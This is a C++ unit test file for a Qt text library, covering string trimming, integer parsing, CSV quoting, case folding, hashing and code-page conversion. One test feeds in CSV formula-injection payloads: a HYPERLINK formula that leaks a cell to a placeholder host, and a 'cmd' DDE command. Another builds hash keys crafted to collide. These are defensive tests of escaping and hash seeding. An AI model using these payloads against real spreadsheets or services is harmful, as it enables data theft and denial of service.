#include "platform/byte_keys.h"
#include "platform/code_page.h"
#include "platform/error.h"
#include "platform/text.h"

#include <QStringDecoder>

#include <gtest/gtest.h>

#include <iostream>

#include <limits>
#include <optional>

using namespace quintaro;
using namespace Qt::StringLiterals;

TEST(Text, TrimRemovesCodesUpTo32Only)
{
    EXPECT_EQ(text::trimmed(QStringLiteral("\t\n  Coro \r\x01")), QStringLiteral("Coro"));
    EXPECT_EQ(text::trimmed(QStringLiteral("\u00A0x\u00A0")),
              QStringLiteral("\u00A0x\u00A0")); // no-break space is above 32
    EXPECT_EQ(text::trimmed(QStringLiteral("   ")), QString());
}

TEST(Text, PrefixAndSuffixCountCharactersNotUnits)
{
    const QString withEmoji = QStringLiteral("ab\U0001F600cd");
    EXPECT_EQ(text::length(withEmoji), 5);
    EXPECT_EQ(text::left(withEmoji, 3), QStringLiteral("ab\U0001F600"));
    EXPECT_EQ(text::right(withEmoji, 3), QStringLiteral("\U0001F600cd"));
    EXPECT_EQ(text::left(QStringLiteral("Astronomía Práctica"), 10), QStringLiteral("Astronomía"));
    EXPECT_EQ(text::left(QStringLiteral("abc"), 10), QStringLiteral("abc"));
}

TEST(Text, StrictIntegers)
{
    EXPECT_EQ(text::toInt(QStringLiteral("-30")), -30);
    EXPECT_EQ(text::toInt(QStringLiteral("+7")), 7);
    EXPECT_EQ(text::toInt(QStringLiteral("2147483647")), 2147483647);
    for (const char* bad : {"8:", "", " 3", "3 ", "1e3", "0x10", "2147483648", "tres"}) {
        try {
            text::toInt(QString::fromUtf8(bad));
            ADD_FAILURE() << bad << " was accepted";
        } catch (const RunError& e) {
            EXPECT_EQ(e.message(), QStringLiteral("'%1' no es un número entero").arg(QString::fromUtf8(bad)));
        }
    }
}

TEST(Text, OneIntegerRuleForBytesAndStrings)
{
    const struct {
        const char* text;
        std::optional<int> value;
    } cases[] = {
        {"0", 0},         {"+5", 5},        {"-5", -5},          {"007", 7},
        {"2147483647", 2147483647},         {"-2147483648", std::numeric_limits<int>::min()},
        {"2147483648", {}}, {"-2147483649", {}}, {"99999999999999999999", {}},
        {"", {}},         {"+", {}},        {"-", {}},           {"1a", {}},
        {" 1", {}},       {"1 ", {}},       {"\xd9\xa3", {}} /* Arabic-Indic three */, {"\xef\xbc\x91", {}} /* full-width one */,
    };
    for (const auto& c : cases) {
        const QByteArrayView bytes(c.text);
        const QString string = QString::fromUtf8(c.text);
        EXPECT_EQ(text::parseInt(bytes), c.value) << c.text;
        EXPECT_EQ(text::parseInt(QStringView(string)), c.value) << c.text;
        EXPECT_EQ(text::isInt(string), c.value.has_value()) << c.text;
    }
}

TEST(Text, FullStopRule)
{
    EXPECT_EQ(text::withFullStop(QStringLiteral("Field 'X' not found")), QStringLiteral("Field 'X' not found."));
    EXPECT_EQ(text::withFullStop(QStringLiteral("Hecho.")), QStringLiteral("Hecho."));
    EXPECT_EQ(text::withFullStop(QStringLiteral("¿Seguro?")), QStringLiteral("¿Seguro?.")); // '?' is above '.'
    EXPECT_EQ(text::withFullStop(QStringLiteral("Atención!")), QStringLiteral("Atención!")); // '!' is below '.'
    EXPECT_EQ(text::withFullStop(QString()), QString());
}

TEST(Text, CsvRowQuotesOnlyWhatWouldBreakTheRow)
{
    const struct {
        QStringList cells;
        const char16_t* row;
    } cases[] = {
        {{u"PROFT"_s, u"MGL1"_s, u"María González"_s, {}}, u"PROFT;MGL1;María González;"},
        {{u"a;b"_s, u"dijo \"sí\""_s}, u"\"a;b\";\"dijo \"\"sí\"\"\""},
        {{u"dos\nlíneas"_s, u"retorno\r"_s}, u"\"dos\nlíneas\";\"retorno\r\""},
        {{}, u""},
    };
    for (const auto& c : cases)
        EXPECT_EQ(text::csvRow(c.cells), QString::fromUtf16(c.row)) << c.cells.join(u'|').toStdString();
}

// Formula cells: a spreadsheet runs a cell that begins with = + - @ (or a tab or CR before one),
// so such a text cell gets an apostrophe; a number stays a number.
TEST(Text, CsvCellsNeverStartAFormula)
{
    const struct {
        QStringList cells;
        const char16_t* row;
    } cases[] = {
        {{u"=HYPERLINK(\"http://x.example/?\"&A1;\"ver\")"_s},
         u"\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"ver\"\")\""},
        {{u"+1+cmd|' /C calc'!A0"_s, u"-2+3"_s, u"@SUMA(1;2)"_s},
         u"'+1+cmd|' /C calc'!A0;'-2+3;\"'@SUMA(1;2)\""},
        {{u"\t=1"_s, u"\r=1"_s}, u"'\t=1;\"'\r=1\""},
        {{u"-30"_s, u"-2"_s, u"+4"_s, u"-1.5"_s, u"-1,5"_s, u"1e5"_s}, u"-30;-2;+4;-1.5;-1,5;1e5"},
        {{u"-"_s, u"- nota"_s, u"a=b"_s, u"Matemáticas"_s}, u"'-;'- nota;a=b;Matemáticas"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(text::csvRow(c.cells), QString::fromUtf16(c.row)) << c.cells.join(u'|').toStdString();
}

// Keys made to share their slot under a fixed multiply-and-fold hash (the table's hash before it
// was seeded): 20 000 of them would make one run of 20 000 slots that every lookup walks.
TEST(ByteKeysTable, KeysChosenToCollideStaySpreadOut)
{
    const auto unshift = [](quint64 x, int s) {
        quint64 r = x;
        for (int i = 0; i < 64 / s + 1; ++i)
            r = x ^ (r >> s);
        return r;
    };
    const auto inverseOf = [](quint64 odd) { // modular inverse of an odd number, Newton's way
        quint64 inv = odd;
        for (int i = 0; i < 6; ++i)
            inv *= 2 - odd * inv;
        return inv;
    };
    const quint64 k1 = 0xBF58476D1CE4E5B9ull;
    const quint64 start = 0x9E3779B97F4A7C15ull ^ 8u;
    ByteKeys keys;
    constexpr int kCount = 20000;
    for (int i = 0; i < kCount; ++i) {
        // The word whose fixed hash is i << 20: every one with the same low 20 bits.
        quint64 h = quint64(i + 1) << 20;
        h = unshift(h, 29) * inverseOf(k1);
        h = unshift(h, 31) * inverseOf(k1);
        const quint64 word = h ^ start;
        ASSERT_EQ(keys.insert(QByteArrayView(reinterpret_cast<const char*>(&word), 8), i), i);
    }
    EXPECT_EQ(keys.size(), kCount);
    EXPECT_LT(keys.longestProbe(), 200);
    for (int i = 0; i < kCount; i += 997) {
        quint64 h = quint64(i + 1) << 20;
        h = unshift(h, 29) * inverseOf(k1);
        h = unshift(h, 31) * inverseOf(k1);
        const quint64 word = h ^ start;
        EXPECT_EQ(keys.find(QByteArrayView(reinterpret_cast<const char*>(&word), 8)), i);
    }
}

TEST(Text, CaselessListFoldsCaseButKeepsAccents)
{
    text::CaselessList list;
    list.add(QStringLiteral("CORO"));
    list.add(QStringLiteral("Í"));
    list.add(QStringLiteral("a"));
    list.add(QStringLiteral("\u212A")); // the Kelvin sign folds to 'k'
    EXPECT_TRUE(list.contains(QStringLiteral("Coro")));
    EXPECT_TRUE(list.contains(QStringLiteral("í")));
    EXPECT_FALSE(list.contains(QStringLiteral("á")));
    EXPECT_FALSE(list.contains(QStringLiteral("Cor")));
    // Text given as UTF-8 bytes folds the same way, ASCII or not.
    EXPECT_TRUE(list.contains(QByteArrayView("coro")));
    EXPECT_TRUE(list.contains(QByteArrayView("\xc3\x8d"))); // Í
    EXPECT_TRUE(list.contains(QByteArrayView("K")));
    EXPECT_TRUE(list.contains(QStringLiteral("k")));
    EXPECT_EQ(list.size(), 4);
}

TEST(Text, CaselessListFoldsEveryCharacterAsQtDoes)
{
    // Each character up to U+017F, alone and between others, as a string and as UTF-8: a list
    // holding Qt's fold of the text finds it, and a text differing in one character is not found.
    for (char16_t c = 1; c <= 0x17F; ++c) {
        const QString alone(QChar{c});
        for (const QString& s : {alone, QStringLiteral("Ab") + alone + QStringLiteral("ñ9")}) {
            text::CaselessList list;
            list.add(s.toCaseFolded());
            ASSERT_TRUE(list.contains(s)) << int(c);
            ASSERT_TRUE(list.contains(QByteArrayView(s.toUtf8()))) << int(c);
            ASSERT_FALSE(list.contains(s + u'x')) << int(c);
        }
    }
    text::CaselessList list;
    list.add(QStringLiteral("ÁÉÍÓÚÑÜÇ µ"));
    EXPECT_TRUE(list.contains(QByteArrayView("\xc3\xa1\xc3\xa9\xc3\xad\xc3\xb3\xc3\xba\xc3\xb1\xc3\xbc\xc3\xa7 \xce\xbc")));
    EXPECT_FALSE(list.contains(QStringLiteral("AEIOUNUC µ")));
}

TEST(CodePages, FixedTablesAgreeWithIcu)
{
    // Every byte of each set as ICU (behind Qt) converts it, where this Qt has ICU: the fixed
    // tables keep the conversions that tables already written were read with.
    const struct {
        unsigned char driver;
        const char* icuName;
    } sets[] = {{0x01, "IBM437"}, {0x02, "IBM850"}, {0x64, "IBM852"}, {0xC8, "windows-1250"}, {0x57, "windows-1252"}};
    QByteArray all;
    for (int b = 0; b < 0x100; ++b)
        all.append(char(b));
    // A set this Qt cannot convert (the Windows build has no ICU) is left out, and named; the test
    // is skipped only when no set could be compared.
    QStringList compared, missing;
    for (const auto& set : sets) {
        QStringDecoder icu(set.icuName);
        if (!icu.isValid()) {
            missing << QString::fromLatin1(set.icuName);
            continue;
        }
        const QString expected = icu.decode(all);
        EXPECT_EQ(CodePage::forLanguageDriver(set.driver).decode(all), expected) << set.icuName;
        compared << QString::fromLatin1(set.icuName);
    }
    if (!missing.isEmpty())
        RecordProperty("sin_conversor", missing.join(u',').toStdString());
    if (compared.isEmpty())
        GTEST_SKIP() << "this Qt has no converter for " << missing.join(QStringLiteral(", ")).toStdString();
    if (!missing.isEmpty())
        std::cout << "Sin conversor en este Qt, no comparados: " << missing.join(QStringLiteral(", ")).toStdString()
                  << std::endl;
}

TEST(CodePages, EveryByteEncodesBackToItself)
{
    // The IBM sets swap 0x1A, 0x1C and 0x7F: text read from those bytes must be stored, and looked
    // up, as those same bytes.
    QByteArray all;
    for (int b = 0; b < 0x100; ++b)
        all.append(char(b));
    for (unsigned char driver : {0x01, 0x02, 0x64, 0xC8, 0x57}) {
        const CodePage set = CodePage::forLanguageDriver(driver);
        const QString text = set.decode(all);
        EXPECT_EQ(set.encode(text).bytes, all) << int(driver);
        QByteArray stored;
        EXPECT_TRUE(set.encodeUtf8(text.toUtf8(), stored)) << int(driver);
        EXPECT_EQ(stored, all) << int(driver);
    }
}
